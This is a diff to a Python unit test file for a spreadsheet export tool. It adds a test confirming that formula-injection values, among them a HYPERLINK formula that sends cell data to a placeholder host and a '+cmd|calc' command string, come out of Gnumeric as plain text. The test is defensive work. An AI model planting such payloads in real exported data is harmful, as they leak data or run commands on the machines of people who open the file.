@@ -13,12 +13,13 @@ import csv
 import io
 import json
 import os
+import re
 import shutil
 import subprocess
 import sys
 import tempfile
 import unittest
-from xml.sax.saxutils import escape
+from xml.sax.saxutils import escape, unescape
 
 PROGRAM = None
 
@@ -160,6 +161,34 @@ class SpreadsheetExport(unittest.TestCase):
     def test_a_semicolon_separated_export(self):
         self.check_export(";")
 
+    def test_the_output_opened_by_gnumeric_holds_no_formula(self):
+        texts = ['=HYPERLINK("http://example.invalid/?x="&C2,"Click")', "+cmd|calc", "@SUM(1+1)",
+                 "\t=1+1", "-2+3", "=1+1"]
+        # The column's name, too, is such a text.
+        lines = ["id,Ncust,Med,ChldSuppt,Cust,Med2,ChldSuppt2,Children,Number,=note"]
+        lines += ['%d,600,20,10,400,10,0,2,1,"%s"' % (i, t.replace('"', '""'))
+                  for i, t in enumerate(texts)]
+        result = run("--csv", stdin=("\n".join(lines) + "\n").encode())
+        self.assertEqual(result.returncode, 0, result.stderr)
+        output = os.path.join(self.scratch.name, "orders.csv")
+        with open(output, "wb") as file:
+            file.write(result.stdout)
+        book = os.path.join(self.scratch.name, "orders.gnumeric")
+        subprocess.run(["ssconvert", output, book], check=True, capture_output=True, timeout=120,
+                       env={"HOME": self.scratch.name, "PATH": os.environ.get("PATH", "")})
+        xml = subprocess.run(["gzip", "-dcf", book], check=True, capture_output=True).stdout
+        cells = re.findall(rb"<gnm:Cell ([^>]*)>([^<]*)</gnm:Cell>", xml)
+        self.assertGreater(len(cells), 20 * len(texts), "the rows were read")
+        # A formula is a cell without a ValueType (or one that shares an
+        # expression); every text is a string cell.
+        formulas = [value for attributes, value in cells
+                    if b"ValueType" not in attributes or b"ExprID" in attributes]
+        self.assertEqual(formulas, [])
+        strings = {unescape(value.decode(), {"&quot;": "\""}) for attributes, value in cells
+                   if b'ValueType="60"' in attributes}
+        for text in texts + ["=note"]:
+            self.assertIn(text, strings)
+
     def test_negative_money_as_the_sheet_shows_it_is_refused(self):
         for money_format, shown, why in [
                 ("$#,##0.00", "\u2212$5.00", "typeset minus sign (U+2212)"),
@@ -171,7 +200,7 @@ class SpreadsheetExport(unittest.TestCase):
                 result = run("--csv", stdin=data)
                 self.assertEqual(result.returncode, 65)
                 message = result.stderr.decode()
-                self.assertTrue(message.startswith("quellmark: line 2: figure 6, "), message)
+                self.assertTrue(message.startswith("quellmark: line 2: figure 6 (ChldSuppt2), "), message)
                 self.assertIn(why, message)
                 self.assertEqual(len(result.stdout.decode().splitlines()), 1, "the header only")
 
